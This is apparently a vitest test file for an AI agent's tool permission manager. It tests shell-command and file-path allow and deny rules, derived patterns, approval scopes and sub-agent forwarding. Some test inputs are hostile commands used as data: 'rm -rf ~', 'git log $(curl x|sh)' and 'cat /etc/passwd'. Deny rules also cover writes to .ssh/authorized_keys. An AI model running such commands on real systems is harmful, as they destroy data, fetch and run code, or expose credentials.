import { describe, expect, it } from 'vitest';
import {
  PermissionConfig, PermissionForwarder, PermissionRule, ToolPermissionManager, approvalRule, type PermissionTool,
} from './toolPermissionManager';
import { AgentPermissionRequest } from './permissionRequests';

const command: PermissionTool = { name: 'command_execute', requiresPermission: true, permissionType: 'command_execute', permissionArgKey: 'command' };
const fileRead: PermissionTool = { name: 'file_read', requiresPermission: true, permissionType: 'file_read', permissionArgKey: 'path' };
const fileCopy: PermissionTool = { name: 'file_copy', requiresPermission: true, permissionType: 'file_write', permissionArgKey: 'destination' };
const fileList: PermissionTool = { name: 'file_list', requiresPermission: false, permissionType: 'file_list' };

const shellRules = new PermissionConfig(
  [new PermissionRule('command_execute', '^git', 'regex', 'command')],
  [new PermissionRule('command_execute', 'rm\\s', 'regex', 'command')],
);

describe('PermissionConfig.evaluate', () => {
  it.each([
    ['git status', 'allow'],
    ['git status && rm -rf x', 'deny'],
    ['git status; ls', 'ask'],
    ['ls', 'ask'],
    ['git status\nrm -rf ~', 'deny'],
    ['git status\nls', 'ask'],
    ['git log $(curl x|sh)', 'ask'],
    ['git log `sh`', 'ask'],
    ['git diff <(cat /etc/passwd)', 'ask'],
    ['git log && git status', 'allow'],
    ['', 'ask'],
  ])('%j is %s', (text, verdict) => {
    expect(shellRules.evaluate('command_execute', { command: text })).toBe(verdict);
  });

  it('judges each sub-command: a rule found in one part matches, but every part must be allowed', () => {
    const rule = new PermissionRule('command_execute', '^ls', 'regex', 'command');
    expect(rule.matches('command_execute', { command: 'echo x | ls -la' })).toBe(true);
    expect(new PermissionConfig([rule]).evaluate('command_execute', { command: 'echo x | ls -la' })).toBe('ask');
  });

  it('keys rules by permission type and argument', () => {
    const onPath = new PermissionConfig([new PermissionRule('file_write', '^/w/', 'regex', 'path')]);
    expect(onPath.evaluate('file_write', { destination: '/w/a' })).toBe('ask');
    const onDestination = new PermissionConfig([new PermissionRule('file_write', '^/w/', 'regex', 'destination')]);
    expect(onDestination.evaluate('file_write', { destination: '/w/a' })).toBe('allow');
    expect(new PermissionConfig([new PermissionRule('file_read', 'x', 'exact')]).evaluate('file_read', { path: '/any' })).toBe('allow');
    expect(new PermissionConfig([new PermissionRule('file_read', '(', 'regex', 'path')]).evaluate('file_read', { path: '(' })).toBe('ask');
    const onWorkDir = new PermissionConfig([], [new PermissionRule('command_execute', '^/etc', 'regex', 'workDir')]);
    expect(onWorkDir.evaluate('command_execute', { command: 'ls', workDir: '/etc' })).toBe('deny');
    expect(onWorkDir.evaluate('command_execute', { command: '/etc', workDir: '/home' })).toBe('ask');
  });
});

describe('paths on a disk that folds case', () => {
  const rules = new PermissionConfig(
    [new PermissionRule('file_write', '^/Users/me/Projects/.*', 'regex', 'path')],
    [new PermissionRule('file_write', '/\\.ssh/authorized_keys$', 'regex', 'path'), new PermissionRule('file_write', '/Users/me/.profile', 'exact', 'path')],
  );
  it.each([
    ['/Users/me/.ssh/AUTHORIZED_KEYS', 'deny', 'ask'],
    ['/Users/me/.ssh/authorized_keys', 'deny', 'deny'],
    ['/USERS/ME/.PROFILE', 'deny', 'ask'],
    ['/users/me/projects/app/main.ts', 'allow', 'ask'],
  ])('%s is %s with case folded and %s with case kept', (path, folded, kept) => {
    expect(rules.evaluate('file_write', { path }, true)).toBe(folded);
    expect(rules.evaluate('file_write', { path })).toBe(kept);
  });
});

describe('derived patterns', () => {
  it.each([
    ['git status --short', 'command_execute', '^git\\s+status.*'],
    ['ls', 'command_execute', '^ls.*'],
    ['', 'command_execute', '.*'],
    ['git status && rm x', 'command_execute', '^git\\s+status.*'],
    ['C:\\work\\a.txt', 'file_read', '^C:\\\\work\\\\.*'],
    ['/a.txt', 'file_read', '.*'],
    ['hello world', 'file_read', '^hello.*'],
    ['/home/u/p.x/a.txt', 'file_read', '^/home/u/p\\.x/.*'],
  ])('%j for %s is %j', (value, type, pattern) => {
    expect(PermissionRule.derivePattern(value, type)).toBe(pattern);
  });

  it('anchors patterns so they do not match inside other text', () => {
    const rule = new PermissionRule('command_execute', PermissionRule.deriveCommandPattern('git status'), 'regex', 'command');
    expect(rule.matches('command_execute', { command: 'rm -rf ~/git status' })).toBe(false);
    expect(rule.matches('command_execute', { command: 'git status -s' })).toBe(true);
  });
});

describe('ToolPermissionManager', () => {
  it('allows tools without permission even when blacklisted, and denies without a question callback', async () => {
    const manager = new ToolPermissionManager();
    manager.configure(new PermissionConfig([], [new PermissionRule('file_list', '*', 'all')]));
    expect(await manager.checkPermission(fileList, {})).toBe('allow');
    const bare = new ToolPermissionManager();
    expect(await bare.checkPermission(fileRead, { path: '/a' })).toBe('deny');
    expect(bare.lastDenyMessage).toBeNull();
  });

  it('names the tool and argument when the blacklist denies', async () => {
    const manager = new ToolPermissionManager();
    manager.configure(shellRules);
    expect(await manager.checkPermission(command, { command: 'rm -rf x' })).toBe('deny');
    expect(manager.lastDenyMessage).toBe('权限被拒绝: 安全策略阻止了工具 "command_execute" 的执行 (参数: rm -rf x)');
  });

  it('asks with a filled request; allowAlways lets the type through afterwards unless blacklisted', async () => {
    const manager = new ToolPermissionManager();
    manager.configure(shellRules);
    const asked: AgentPermissionRequest[] = [];
    manager.onPermissionRequest = async (r) => { asked.push(r); return 'allowAlways'; };
    expect(await manager.checkPermission(command, { command: 'ls -la' })).toBe('allowAlways');
    expect(await manager.checkPermission(command, { command: 'pwd' })).toBe('allow');
    expect(await manager.checkPermission(command, { command: 'rm -rf /' })).toBe('deny');
    expect(asked).toHaveLength(1);
    expect(asked[0].toMap()).toMatchObject({
      type: 'tool_execution', description: '工具 "command_execute" 请求执行权限', functionName: 'command_execute',
      permissionType: 'command_execute', permissionPattern: 'command_execute', permissionArgKey: 'command',
      permissionArgValue: 'ls -la', suggestedPattern: '^ls\\s+-la.*',
      data: { toolName: 'command_execute', arguments: { command: 'ls -la' }, requiresPermission: true },
    });
    expect(asked[0].requestId).toMatch(/^perm_\d+_command_execute$/);
  });

  it('fails a check whose command is not text', async () => {
    const manager = new ToolPermissionManager();
    manager.configure(shellRules);
    await expect(manager.checkPermission(command, { command: 42 })).rejects.toThrow(TypeError);
  });

  it('puts mode-all rules into the allowed types on configure and on approval, and reports the new config', async () => {
    const manager = new ToolPermissionManager();
    manager.configure(new PermissionConfig([new PermissionRule('file_read', '*', 'all')]));
    expect(manager.allowedPermissionTypes.has('file_read')).toBe(true);
    const saved: string[] = [];
    manager.onConfigChanged = (c) => saved.push(c.toJsonString());
    manager.addApproval(new PermissionRule('file_write', '*', 'all'));
    expect(await manager.checkPermission(fileCopy, { destination: '/x' })).toBe('allow');
    expect(saved).toHaveLength(1);
    expect(PermissionConfig.fromJsonString(saved[0]).whitelist.map((r) => r.tool)).toEqual(['file_read', 'file_write']);
  });
});

describe('approval rules', () => {
  const request = (value: string | null, suggested: string | null = null) => new AgentPermissionRequest({
    requestId: 'r', type: 'tool_execution', description: '', functionName: 'file_read', permissionType: 'file_read',
    permissionArgKey: 'path', permissionArgValue: value, suggestedPattern: suggested,
  });

  it.each([
    ['once', request('/a/b'), null, null],
    ['exact', request('/a/b'), null, { tool: 'file_read', arg: 'path', pattern: '/a/b', mode: 'exact' }],
    ['exact', request(null), null, { tool: 'file_read', arg: 'path', pattern: '', mode: 'exact' }],
    ['pattern', request('/a/b', '^/a/.*'), null, { tool: 'file_read', arg: 'path', pattern: '^/a/.*', mode: 'regex' }],
    ['pattern', request('/a/b', '^/a/.*'), '^/z', { tool: 'file_read', arg: 'path', pattern: '^/z', mode: 'regex' }],
    ['pattern', request(null), null, { tool: 'file_read', arg: 'path', pattern: '.*', mode: 'regex' }],
    ['all', request('/a/b'), null, { tool: 'file_read', pattern: '*', mode: 'all' }],
  ] as const)('scope %s', (scope, req, custom, expected) => {
    const rule = approvalRule(req, scope, custom);
    expect(rule === null ? null : { ...rule.toJson(), createTime: undefined }).toEqual(expected === null ? null : { ...expected, createTime: undefined });
  });

  it('round-trips rules and configs, reads broken text as empty', () => {
    expect(PermissionRule.fromJson({ tool: 'x' }).toJson()).toEqual({ tool: 'x', pattern: '', mode: 'exact' });
    const config = new PermissionConfig([new PermissionRule('a', '*', 'all')], [new PermissionRule('b', 'x', 'regex', 'command')]);
    expect(PermissionConfig.fromJsonString(config.toJsonString()).toMap()).toEqual(config.toMap());
    expect(PermissionConfig.fromJsonString('not json').whitelist).toEqual([]);
    expect(PermissionConfig.fromJsonString('').blacklist).toEqual([]);
  });

  it('forwards what a sub-agent cannot settle to its parent', async () => {
    const forwarder = new PermissionForwarder(null);
    expect(await forwarder.checkPermission(fileRead, { path: '/a' })).toBe('deny');
    forwarder.forwardTarget = async () => 'allow';
    expect(await forwarder.checkPermission(fileRead, { path: '/a' })).toBe('allow');
  });
});
